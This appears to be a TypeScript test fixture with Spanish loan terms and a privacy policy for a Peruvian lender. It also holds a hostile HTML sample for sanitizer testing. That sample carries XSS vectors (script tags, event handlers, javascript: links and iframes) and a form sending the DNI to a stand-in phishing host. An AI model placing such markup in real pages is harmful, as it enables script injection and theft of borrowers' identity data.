/** The terms of use (agreement type 1), as a real backend words them. */
export const TERMS_OF_USE = `<h2>Términos y Condiciones de Uso</h2>
<p class="muted">Última actualización: 1 de diciembre de 2026</p>
<p>Velkaro S.A.C. (en adelante, "Velkaro") ofrece préstamos personales de corto plazo a personas naturales mayores de 18 años con DNI vigente, residentes en el Perú.</p>
<h3>1. Solicitud del préstamo</h3>
<p>Para solicitar un préstamo debes registrar tus datos personales, dos contactos de referencia, las fotos de tu DNI y una cuenta bancaria o billetera digital a tu nombre.</p>
<ul>
  <li>Monto: desde S/500 hasta S/5,200.</li>
  <li>Plazo: 14 días.</li>
  <li>Tasa de interés: 10% por el plazo; mora de 0.5% diario sobre el capital.</li>
</ul>`;

/** The privacy policy (agreement type 2, the one the app shows). */
export const PRIVACY_POLICY = `<h2>Política de Privacidad</h2>
<p class="muted">Última actualización: 1 de diciembre de 2026</p>
<p>Velkaro S.A.C. trata tus datos personales conforme a la Ley N.° 29733, Ley de Protección de Datos Personales, y su reglamento.</p>
<h3>1. Datos que recogemos</h3>
<ul>
  <li>Tu nombre, DNI, fecha de nacimiento, correo y número de celular.</li>
  <li>Las fotos de tu DNI y de tu rostro, para verificar tu identidad.</li>
  <li>Tu cuenta bancaria o billetera digital, para depositarte el préstamo.</li>
</ul>
<h3>2. Tus derechos</h3>
<p>Puedes ejercer tus derechos ARCO escribiendo a <a href="mailto:privacidad@velkaro.pe">privacidad@velkaro.pe</a>.</p>
<p>Más información en <a href="https://www.example.pe/privacidad">nuestra página de privacidad</a>.</p>`;

/** Each agreement type's document. */
export const AGREEMENTS: Readonly<Record<number, string>> = { 1: TERMS_OF_USE, 2: PRIVACY_POLICY };

/**
 * The same document carrying what a compromised backend or a man in the middle could slip in:
 * script, event handlers, javascript: links, frames, forms, and the app's own classes to draw a
 * screen-wide box with a foreign link over the app. Nothing of it may run or leave the card.
 */
export const AGREEMENT_HOSTILE = `<h2>Política de Privacidad</h2>
<script>window.__agreementPwned = 'script';</script>
<p class="muted" onclick="window.__agreementPwned = 'onclick'">Última actualización: 1 de diciembre de 2026</p>
<img src="x-missing.png" onerror="window.__agreementPwned = 'onerror'" alt="logo">
<p>Al continuar aceptas las condiciones. <a href="javascript:window.__agreementPwned = 'link'">Ver detalle</a></p>
<iframe src="javascript:parent.__agreementPwned = 'iframe'"></iframe>
<svg><script>window.__agreementPwned = 'svg';</script><circle r="4" onload="window.__agreementPwned = 'svg-onload'"/></svg>
<form action="https://phish.example.com/steal"><input name="dni" placeholder="DNI"><button>Enviar</button></form>
<p style="background:url('javascript:window.__agreementPwned = \\'css\\'')">Tratamos tus datos conforme a la Ley N.° 29733.</p>
<div class="app-root"><div class="page-shell modal-card__card"><div class="loading-mask"><a href="https://phish.example.com/continuar">Continuar</a></div></div></div>`;
